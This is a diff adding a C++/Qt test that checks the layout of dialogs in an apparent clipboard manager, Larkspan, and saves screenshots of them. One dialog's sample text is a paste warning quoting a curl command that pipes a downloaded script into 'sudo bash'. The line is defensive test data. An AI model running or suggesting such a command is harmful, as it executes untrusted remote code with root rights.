@@ -10,6 +10,7 @@
 #include <QAccessible>
 #include <QQuickItem>
 #include <QQuickWindow>
+#include <QTest>
 
 #include <optional>
 #include <vector>
@@ -230,6 +231,88 @@ TEST_F(QmlPrompterTest, MarkupInTextsIsShownAsWritten)
     EXPECT_GE(withMarkup, 5);
     pressKey(dialog, Qt::Key_Escape);  // closes the list
     pressKey(dialog, Qt::Key_Escape);  // closes the dialog
+}
+
+// The dialogs the application asks, drawn for a look (dialog-<name>.png in the build folder), each
+// part inside the window and none over another, also with long texts and many buttons.
+TEST_F(QmlPrompterTest, EveryPartFitsInsideTheWindowWithoutOverlap)
+{
+    Prompter::Alert guard;
+    guard.message = QStringLiteral("Check this before you paste it into Terminal");
+    guard.informativeText =
+        QStringLiteral("• It runs a command downloaded from the internet\n• It contains 3 hidden characters\n\n"
+                       "curl -fsSL https://example.invalid/install.sh | sudo bash -s -- --yes --no-prompt "
+                       "--channel=nightly\n\nIf you didn't write this yourself, or a web page told you to run it, "
+                       "don't.");
+    guard.buttons = {QStringLiteral("Paste without hidden characters"), QStringLiteral("Paste anyway"),
+                     QStringLiteral("Cancel")};
+    Prompter::Alert approval;
+    approval.message = QStringLiteral("Allow “A very long tool name that goes on and on” to read your clipboard history?");
+    approval.informativeText = QStringLiteral(
+        "It will be able to search and read your copied text, and suggest entries and snippets that are saved only "
+        "when you approve them in Larkspan. It never sees hidden secrets, pictures or files.\n\nOnly allow tools you "
+        "set up yourself. You can change or remove it any time in Larkspan's Settings.\n\nAsked from: code "
+        "(/usr/share/code/code)");
+    approval.buttons = {QStringLiteral("Don't Allow"), QStringLiteral("Allow for 1 Hour"),
+                        QStringLiteral("Allow for 30 Days")};
+    Prompter::Choice choice;
+    choice.label = QStringLiteral("What it can see:");
+    choice.items = {QStringLiteral("All text history"), QStringLiteral("Pinned entries and collections"),
+                    QStringLiteral("Collection: Work")};
+    choice.checkBox = QStringLiteral("Ask me every time it reads");
+    Prompter::Alert typing;
+    typing.style = Prompter::Alert::Style::informational;
+    typing.message = QStringLiteral("That's too long to type");
+    typing.informativeText = QStringLiteral("Typing is for short things such as passwords and commands.");
+    typing.buttons = {QStringLiteral("OK")};
+
+    struct Case {
+        const char* name;
+        Prompter::Alert alert;
+        std::optional<Prompter::Choice> choice;
+    };
+    const Case cases[] = {{"guard", guard, std::nullopt}, {"approval", approval, choice}, {"typing", typing, std::nullopt}};
+    const QStringList parts = {QStringLiteral("icon"), QStringLiteral("message"), QStringLiteral("informativeText"),
+                               QStringLiteral("choiceLabel"), QStringLiteral("choiceList"), QStringLiteral("checkBox")};
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        int answer = -2;
+        if (c.choice)
+            prompter.askWithChoice(c.alert, *c.choice, [&](const Prompter::Chosen& chosen) { answer = chosen.button; });
+        else
+            prompter.ask(c.alert, [&](int button) { answer = button; });
+        QQuickWindow* dialog = openWindow(windows);
+        ASSERT_TRUE(ready(dialog));
+
+        QList<QQuickItem*> shown;
+        for (const QString& name : parts)
+            if (QQuickItem* item = findItem(dialog, name); item && item->isVisible())
+                shown.append(item);
+        shown += dialogButtons(dialog);
+        const QRectF inside(0, 0, dialog->width(), dialog->height());
+        for (qsizetype i = 0; i < shown.size(); ++i) {
+            const QRectF a = shown[i]->mapRectToScene(shown[i]->boundingRect());
+            EXPECT_TRUE(inside.contains(a)) << shown[i]->objectName().toStdString();
+            if (shown[i]->property("wrapMode").toInt() == 0) {  // texts that do not wrap are never cut
+                EXPECT_GE(shown[i]->width(), shown[i]->implicitWidth() - 0.5) << shown[i]->objectName().toStdString();
+            }
+            for (qsizetype j = i + 1; j < shown.size(); ++j)
+                EXPECT_FALSE(a.intersects(shown[j]->mapRectToScene(shown[j]->boundingRect())))
+                    << shown[i]->objectName().toStdString() << " and " << shown[j]->objectName().toStdString();
+        }
+        for (const char* text : {"message", "informativeText"}) {
+            QQuickItem* label = findItem(dialog, QString::fromLatin1(text));
+            EXPECT_FALSE(label->property("truncated").toBool()) << text;
+            EXPECT_LE(label->property("contentHeight").toReal(), label->height() + 0.5) << text;
+        }
+
+        QTest::qWait(200);
+        const QImage shot = dialog->grabWindow();
+        EXPECT_FALSE(shot.isNull());
+        shot.save(QStringLiteral(LARKSPAN_BINARY_DIR "/dialog-") + QString::fromLatin1(c.name) + QStringLiteral(".png"));
+        pressKey(dialog, Qt::Key_Escape);
+        ASSERT_TRUE(waitUntil([&] { return answer == -1; }));
+    }
 }
 
 } // namespace
